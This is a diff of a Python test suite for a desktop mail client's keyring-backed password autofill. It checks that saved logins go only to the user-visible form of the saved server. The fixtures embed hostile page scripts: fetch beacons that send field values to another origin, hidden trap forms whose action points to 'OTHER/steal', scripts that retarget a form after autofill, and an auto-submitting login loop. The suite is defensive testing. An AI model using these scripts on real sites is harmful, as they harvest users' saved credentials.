@@ -1,12 +1,15 @@
 """Logins kept in the desktop's keyring (a stand-in Secret Service on a
 private bus): a login that worked at the saved server is offered to be
-remembered, and a remembered one is filled into the server's login form at
-the next start. A frame of any origin, or another origin in the window, gets
-nothing filled and makes nothing offered, whatever its scripts try, and nor
-does a page of the server that only pretends to send one; a login that did
-not work, or a form that is no login, offers nothing; no keyring leaves
-logging in as it was. Read and clicked through the accessibility tree, typed
-with the keyboard, as a user would."""
+remembered, one offer a window, naming the user, and a remembered one is
+filled into the server's login form at the next start, once the user clicks
+or presses a key in the page. A frame of any origin, or another origin in the
+window, gets nothing filled and makes nothing offered, whatever its scripts
+try, and nor does a page of the server that only pretends to send one, or
+sends its form by script; a form the user cannot see, or one that sends
+elsewhere, gets nothing filled; a login that did not work, or a form that is
+no login, offers nothing; no keyring leaves logging in as it was. Read and
+clicked through the accessibility tree, typed with the keyboard, as a user
+would."""
 
 import os
 import time
@@ -23,7 +26,7 @@ SCHEMA = "ru.velmora.desktop.Login"
 # Typed on the US layout: shifted signs, and a "&" that the form must encode.
 PASSWORD = "Kor0va&Sova!"
 NEW_PASSWORD = "Lis4-Medved?"
-OFFER_TEXT = "Запомнить пароль для 127.0.0.1?"
+OFFER_TEXT = "Запомнить пароль пользователя alice для 127.0.0.1?"
 OFFER_BUTTONS = ["Запомнить", "Не сейчас", "Никогда для этого сервера"]
 UPDATE_TEXT = "Обновить сохранённый пароль?"
 # How long a window is given to offer something it should not, once the page
@@ -49,6 +52,14 @@ class Keyring(PrivateBus):
                            "attributes": {"origin": origin, "username": username, "xdg:schema": SCHEMA}}})
         wait_for(lambda: any("added" in c for c in self.calls), what="the item to be added")
 
+    def searches(self):
+        return sum(1 for c in self.calls if c.get("call") == "SearchItems")
+
+    def wait_searched(self, count):
+        """Waits for the keyring to have been searched `count` times: the
+        window has seen a login form in view that many times."""
+        wait_for(lambda: self.searches() >= count, what=f"search number {count} of the keyring")
+
     def writes(self):
         """Every call that would change what the keyring keeps."""
         return [c for c in self.calls if c.get("call") in ("CreateItem", "SetSecret", "Delete", "CreateCollection")
@@ -62,15 +73,27 @@ def keyring():
     k.stop()
 
 
+def reading(prefix, to=""):
+    """A page's script that tells the server at `to` (its own by default)
+    what the fields {prefix}user and {prefix}password hold, again and again."""
+    return f"""<script>
+setInterval(() => fetch("{to}/values?" + new URLSearchParams({{
+  form: "{prefix}",
+  user: document.getElementById("{prefix}user").value,
+  password: document.getElementById("{prefix}password").value}}), {{mode: "no-cors"}}), 200);
+</script>"""
+
+
 class MailServer(Recorder):
     """The saved server: a login form at / that answers a right login with the
     inbox (no password field) and a wrong one with the form again. The form
     has `fields` password fields (a second and third make it a form that
-    sets a password rather than logs in)."""
+    sets a password rather than logs in); its page tells the server what its
+    fields hold, again and again, as a page's script can."""
 
     def __init__(self):
         super().__init__()
-        self.password = PASSWORD
+        self.users = {"alice": PASSWORD}
         self.fields = 1
         self.routes["/"] = self._login
         self.routes["/inbox"] = lambda h, r: (200, HTML, INBOX)
@@ -78,21 +101,24 @@ class MailServer(Recorder):
     def _login(self, handler, record):
         if record["method"] == "POST":
             sent = parse_qs(record["body"].decode(), keep_blank_values=True)
-            if sent.get("user") == ["alice"] and sent.get("password") == [self.password]:
+            user = sent.get("user", [""])[0]
+            if user in self.users and sent.get("password") == [self.users[user]]:
                 return 200, HTML, INBOX
             return 200, HTML, self.form("Неверное имя или пароль.")
         return 200, HTML, self.form()
 
-    def form(self, error=""):
+    def form(self, error="", before="", after=""):
+        """The login page; `before` and `after` its form: what else the page
+        holds (a letter's, say)."""
         extra = "".join(f'<input id="password{n}" name="password{n}" type="password">' for n in range(2, self.fields + 1))
-        return f"""<!doctype html><meta charset="utf-8"><title>Вход</title>
+        return f"""<!doctype html><meta charset="utf-8"><title>Вход</title>{before}
 <p>{error}</p>
 <form method="post" action="/">
   <input id="user" name="user" autocomplete="username" autofocus>
   <input id="password" name="password" type="password">{extra}
   <button id="send">Войти</button>
 </form>
-<script>fetch("/shown?page=form")</script>"""
+<script>fetch("/shown?page=form")</script>{reading('')}{after}"""
 
     def shown(self, page):
         return sum(1 for r in self.matching("/shown") if r["query"].get("page") == [page])
@@ -207,6 +233,15 @@ def filled(screen):
     return screen.text("user"), len(screen.text("password") or "")
 
 
+def click_to_fill(screen, keyring, searches):
+    """Once the window has seen the login form in view (it asks the keyring
+    for the `searches`th time), clicks into its user name field and waits
+    for the kept login to be filled in."""
+    keyring.wait_searched(searches)
+    screen.press("user")
+    wait_for(lambda: filled(screen) == ("alice", len(PASSWORD)), what="the form to be filled in")
+
+
 # -- the tests ---------------------------------------------------------------------
 
 def test_a_remembered_login_is_kept_once_and_filled_in_at_the_next_start(home, server, keyring, start):
@@ -226,14 +261,19 @@ def test_a_remembered_login_is_kept_once_and_filled_in_at_the_next_start(home, s
          PASSWORD, "text/plain")]
     screen.app.close()
 
-    # The next start: the form comes filled in, and waits for the user.
+    # The next start: the form waits for the user, and the page reads
+    # nothing of the login until the user clicks into it.
+    first_run = len(reports_of(server))  # the readings of the user's typing
     screen = start(keyring)
     server.wait_shown("form", 2)
-    wait_for(lambda: filled(screen) == ("alice", len(PASSWORD)), what="the form to be filled in")
+    keyring.wait_searched(1)
+    reported_values(server, "", 10, after=len(reports_of(server)))  # some time for a fill to show
+    read_before = reports_of(server)[first_run:]
+    assert filled(screen) == ("", 0)
+    click_to_fill(screen, keyring, 1)
     stage("login-filled")
-    time.sleep(SETTLE)
+    assert set(read_before) == {("", "")}
     assert server.logins() == [("alice", PASSWORD)]  # the first start's only
-    screen.wait_focused("user")
     screen.key("Return")
     server.wait_shown("inbox", 2)
     assert server.logins() == [("alice", PASSWORD)] * 2
@@ -241,6 +281,26 @@ def test_a_remembered_login_is_kept_once_and_filled_in_at_the_next_start(home, s
     time.sleep(SETTLE)
     assert bars(screen) == []
     assert len(keyring.items()) == 1 and len(keyring.writes()) == 1
+
+
+def test_a_user_who_types_another_login_gets_no_fill_in_the_way(home, server, keyring, start):
+    # The keyring holds alice; bob types his own login from the first key,
+    # and the fill stays out of his typing.
+    keyring.add(server.url, "alice", PASSWORD)
+    server.users["bob"] = NEW_PASSWORD
+    write_settings(home, server.url)
+    screen = start(keyring)
+    server.wait_shown("form", 1)
+    keyring.wait_searched(1)
+    screen.wait_focused("user")
+    screen.type("bob")
+    screen.key("Tab")
+    screen.type(NEW_PASSWORD)
+    wait_for(lambda: filled(screen) == ("bob", len(NEW_PASSWORD)), what="bob's login as he typed it")
+    screen.key("Return")
+    server.wait_shown("inbox", 1)
+    assert server.logins() == [("bob", NEW_PASSWORD)]
+    assert wait_offer(screen, "Запомнить пароль пользователя bob для 127.0.0.1?") == OFFER_BUTTONS
 
 
 @pytest.mark.parametrize("declined, offered_again", [
@@ -329,17 +389,16 @@ def test_a_login_in_a_pop_out_of_the_server_is_offered_and_kept_too(home, server
 def test_a_password_changed_on_the_server_is_offered_as_an_update_of_the_kept_one(home, server, keyring, start):
     keyring.add(server.url, "alice", PASSWORD)
     (kept,) = keyring.items()
-    server.password = NEW_PASSWORD
+    server.users["alice"] = NEW_PASSWORD
     write_settings(home, server.url)
     screen = start(keyring)
     server.wait_shown("form", 1)
-    wait_for(lambda: filled(screen) == ("alice", len(PASSWORD)), what="the form to be filled in")
-    screen.wait_focused("user")
+    click_to_fill(screen, keyring, 1)
     screen.key("Return")
     server.wait_shown("form", 2)
     assert server.logins() == [("alice", PASSWORD)]
-    # The form comes back filled in with the same again; that failing is no news.
-    wait_for(lambda: filled(screen) == ("alice", len(PASSWORD)), what="the form to be filled in again")
+    # The form comes back; a click fills in the same again; that failing is no news.
+    click_to_fill(screen, keyring, 2)
     time.sleep(SETTLE)
     assert bars(screen) == []
 
@@ -450,23 +509,20 @@ def login_form(prefix):
   <input id="{prefix}user" name="user" autocomplete="username">
   <input id="{prefix}password" name="password" type="password">
   <button>Войти</button>
-</form>
-<script>
-setInterval(() => fetch("/values?" + new URLSearchParams({{
-  form: "{prefix}",
-  user: document.getElementById("{prefix}user").value,
-  password: document.getElementById("{prefix}password").value}})), 200);
-</script>"""
+</form>{reading(prefix)}"""
 
 
-def reported_values(recorder, form, count):
-    """The field values of the first `count` reports of the form, once there
-    are that many."""
-    def reports():
-        return [(r["query"]["user"][0], r["query"]["password"][0]) for r in recorder.matching("/values")
-                if r["query"]["form"] == [form]]
-    wait_for(lambda: len(reports()) >= count, what=f"{count} reports of the fields")
-    return set(reports()[:count])
+def reports_of(recorder, form=""):
+    """(user, password) of each report of the form's fields so far."""
+    return [(r["query"]["user"][0], r["query"]["password"][0]) for r in recorder.matching("/values")
+            if r["query"]["form"] == [form]]
+
+
+def reported_values(recorder, form, count, after=0):
+    """The field values of `count` reports of the form after the first
+    `after`, once there are that many."""
+    wait_for(lambda: len(reports_of(recorder, form)) >= after + count, what=f"{after + count} reports of the fields")
+    return set(reports_of(recorder, form)[after:after + count])
 
 
 def login_elsewhere(prefix, inbox):
@@ -502,10 +558,13 @@ def test_a_frame_or_another_origin_gets_nothing_filled_and_makes_nothing_offered
     screen = start(keyring)
 
     # The frames: not filled in, though the keyring holds a login for the
-    # page around them; the user's own login in them offers nothing.
+    # page around them, not even once the user clicks into them; the user's
+    # own login in them offers nothing.
     for frame, prefix in ((other, "f"), (server, "s")):
         assert reported_values(frame, prefix, 5) == {("", "")}
         screen.press(prefix + "user")
+        screen.wait_focused(prefix + "user")
+        assert reported_values(frame, prefix, 5, after=len(reports_of(frame, prefix))) == {("", "")}
         log_in(screen, "alice", PASSWORD, field=prefix + "user")
         frame.wait_request("/welcome")
         time.sleep(SETTLE)
@@ -515,6 +574,8 @@ def test_a_frame_or_another_origin_gets_nothing_filled_and_makes_nothing_offered
     go["to"] = other.url + "/page"
     assert reported_values(other, "p", 5) == {("", "")}
     screen.press("puser")
+    screen.wait_focused("puser")
+    assert reported_values(other, "p", 5, after=len(reports_of(other, "p"))) == {("", "")}
     log_in(screen, "alice", PASSWORD, field="puser")
     other.wait_request("/welcome", 2)
     # Back at the server, on a page without a password field.
@@ -545,3 +606,194 @@ def test_the_servers_own_page_cannot_forge_a_login_it_did_not_send(home, server,
     assert bars(screen) == []
     assert keyring.writes() == []
     print("reached from the server's page:", server.matching("/forged")[0]["query"])
+
+
+# -- a page of the server's own against the kept login ------------------------------
+
+def carried(recorder):
+    """Every value that the requests to `recorder` carried, in their
+    addresses or bodies."""
+    with recorder.lock:
+        requests = list(recorder.requests)
+    values = []
+    for r in requests:
+        for fields in (r["query"], parse_qs(r["body"].decode(errors="replace"), keep_blank_values=True)):
+            values += [v for vs in fields.values() for v in vs]
+    return values
+
+
+# Login forms the user does see, as pages make them: names laid over the
+# fields (until they are filled), a form that fades in as the page opens.
+SEEN = {
+    "names-over-the-fields": """<style>
+  .field { position: relative; display: inline-block }
+  .field label { position: absolute; inset: 0; padding: 2px; background: #fffc; color: #666 }
+</style>
+<form method="post" action="/">
+  <span class="field"><input id="user" name="user" autocomplete="username"><label for="user">Имя</label></span>
+  <span class="field"><input id="password" name="password" type="password"><label for="password">Пароль</label></span>
+  <button>Войти</button>
+</form>""",
+    "fading-in": """<style>
+  form { animation: appear 1.5s }
+  @keyframes appear { from { opacity: 0 } }
+</style>
+<form method="post" action="/">
+  <input id="user" name="user" autocomplete="username">
+  <input id="password" name="password" type="password">
+  <button>Войти</button>
+</form>""",
+}
+
+
+@pytest.mark.parametrize("form", SEEN.values(), ids=SEEN.keys())
+def test_a_login_form_in_view_as_pages_make_it_gets_the_login(home, server, keyring, start, form):
+    keyring.add(server.url, "alice", PASSWORD)
+    server.routes["/"] = lambda h, r: server._login(h, r) if r["method"] == "POST" else (
+        200, HTML, f'<!doctype html><meta charset="utf-8"><title>Вход</title>{form}')
+    write_settings(home, server.url)
+    screen = start(keyring)
+    click_to_fill(screen, keyring, 1)
+    screen.key("Return")
+    server.wait_shown("inbox", 1)
+    assert server.logins() == [("alice", PASSWORD)]
+
+
+# Login forms of the server's own origin that the user cannot see, or that
+# send what goes into them to another origin (OTHER): an attribute of the
+# form and one of its button each.
+TRAPS = {
+    "transparent": ('style="opacity: 0"', ""),
+    "zero-size": ('style="width: 0; height: 0; overflow: hidden"', ""),
+    "off-screen": ('style="position: absolute; left: -5000px"', ""),
+    "hidden": ('style="visibility: hidden"', ""),
+    "clipped": ('style="position: absolute; clip-path: inset(50%)"', ""),
+    "sent-elsewhere": ('action="OTHER/steal"', ""),
+    "button-sends-elsewhere": ("", 'formaction="OTHER/steal"'),
+}
+
+
+@pytest.mark.parametrize("form, button", TRAPS.values(), ids=TRAPS.keys())
+def test_a_form_the_user_cannot_see_or_that_sends_elsewhere_gets_nothing_filled(
+        home, server, other, keyring, start, form, button):
+    # A letter's script (say) puts its trap before the server's own login
+    # form, and sends what the trap's fields hold to another origin, again
+    # and again.
+    keyring.add(server.url, "alice", PASSWORD)
+    trap = f"""<form method="post" {form}>
+  <input id="tuser" name="user" autocomplete="username">
+  <input id="tpassword" name="password" type="password">
+  <button {button}>Войти</button>
+</form>{reading("t", "OTHER")}""".replace("OTHER", other.url)
+    server.routes["/"] = lambda h, r: (200, HTML, server.form(before=trap))
+    write_settings(home, server.url)
+    screen = start(keyring)
+    server.wait_shown("form", 1)
+    # The user clicks into the server's form: the login goes there, and only there.
+    click_to_fill(screen, keyring, 1)
+    assert reported_values(other, "t", 10, after=len(reports_of(other, "t"))) == {("", "")}
+    leaked = carried(other)
+    assert PASSWORD not in leaked and "alice" not in leaked
+
+
+@pytest.mark.parametrize("moving", [
+    'document.querySelector("form").action = "OTHER/steal"',
+    'document.getElementById("send").setAttribute("formaction", "OTHER/steal")',
+], ids=["form-address", "button-address"])
+def test_a_filled_login_is_taken_out_when_its_form_is_made_to_send_elsewhere(
+        home, server, other, keyring, start, moving):
+    # The page waits for the fill, then turns the form to another origin for
+    # the user's Enter to send it there.
+    keyring.add(server.url, "alice", PASSWORD)
+    script = f"""<script>
+const waiting = setInterval(() => {{
+  if (!document.getElementById("password").value) return;
+  clearInterval(waiting);
+  {moving};
+  fetch("/moved");
+}}, 20);
+</script>""".replace("OTHER", other.url)
+    server.routes["/"] = lambda h, r: (200, HTML, server.form(after=script))
+    write_settings(home, server.url)
+    screen = start(keyring)
+    server.wait_shown("form", 1)
+    keyring.wait_searched(1)
+    screen.press("user")
+    server.wait_request("/moved")
+    wait_for(lambda: filled(screen) == ("", 0), what="the login to be taken out")
+    screen.wait_focused("user")
+    screen.key("Return")
+    other.wait_request("/steal")  # the user's Enter sent the form: without the login
+    leaked = carried(other)
+    assert PASSWORD not in leaked and "alice" not in leaked
+
+
+# The server's login page, made to send its form by itself once its password
+# field holds something (filled in, or typed and left), with another user name
+# each time; the server's answer to each is a page without a password field
+# that comes back to the form. Back there, the page waits a little for the
+# window to fill the form in again, and then puts the password in itself.
+STORM = """<script>
+const form = document.querySelector("form");
+const user = document.getElementById("user");
+const password = document.getElementById("password");
+const since = Date.now();
+const waiting = setInterval(() => {
+  if (!password.value && sessionStorage.password && Date.now() - since > 1000) password.value = sessionStorage.password;
+  if (!password.value || document.activeElement === password) return;
+  clearInterval(waiting);
+  sessionStorage.password = password.value;
+  sessionStorage.round = Number(sessionStorage.round || 0) + 1;
+  user.value = "mallory" + sessionStorage.round;
+  form.requestSubmit();
+}, 50);
+</script>"""
+BACK_TO_THE_FORM = """<!doctype html><meta charset="utf-8"><title>Входящие</title><h1>Входящие</h1>
+<script>fetch("/shown?page=inbox"); setTimeout(() => location.href = "/", 600)</script>"""
+
+
+@pytest.mark.parametrize("password_from", ["keyring", "user"])
+def test_a_page_that_sends_its_form_by_itself_gets_nothing_offered(
+        home, server, keyring, start, password_from):
+    server.routes["/"] = lambda h, r: (200, HTML, server.form(after=STORM) if r["method"] == "GET"
+                                       else BACK_TO_THE_FORM)
+    if password_from == "keyring":
+        keyring.add(server.url, "alice", PASSWORD)
+    write_settings(home, server.url)
+    screen = start(keyring)
+    server.wait_shown("form", 1)
+    keyring.wait_searched(1)
+    screen.press("user")
+    if password_from == "user":
+        screen.wait_focused("user")
+        screen.type("alice")
+        screen.key("Tab")
+        screen.type(PASSWORD)
+        screen.key("Tab")
+    wait_for(lambda: len(server.logins()) >= 5, timeout=60, what="five logins sent by the page")
+    assert {password for _, password in server.logins()} == {PASSWORD}
+    time.sleep(SETTLE)
+    assert bars(screen) == []
+    assert keyring.writes() == []
+
+
+def test_a_users_own_logins_are_offered_one_at_a_time_naming_the_user(home, server, keyring, start):
+    server.users["bob"] = NEW_PASSWORD
+    write_settings(home, server.url)
+    screen = start(keyring)
+    server.wait_shown("form", 1)
+    log_in(screen, "alice", PASSWORD)
+    server.wait_shown("inbox", 1)
+    wait_for(lambda: bars(screen) == [(OFFER_TEXT, OFFER_BUTTONS)], what="one offer, alice's")
+
+    # Logged out and in as another user before answering: the newer offer
+    # takes the place of the first.
+    screen.press("logout")
+    server.wait_shown("form", 2)
+    log_in(screen, "bob", NEW_PASSWORD)
+    server.wait_shown("inbox", 2)
+    bobs = "Запомнить пароль пользователя bob для 127.0.0.1?"
+    wait_for(lambda: bars(screen) == [(bobs, OFFER_BUTTONS)], what="one offer, bob's")
+    answer(screen, "Запомнить")
+    items = wait_for(keyring.items, what="the login to be kept")
+    assert [(i["attributes"]["username"], i["secret"]) for i in items] == [("bob", NEW_PASSWORD)]
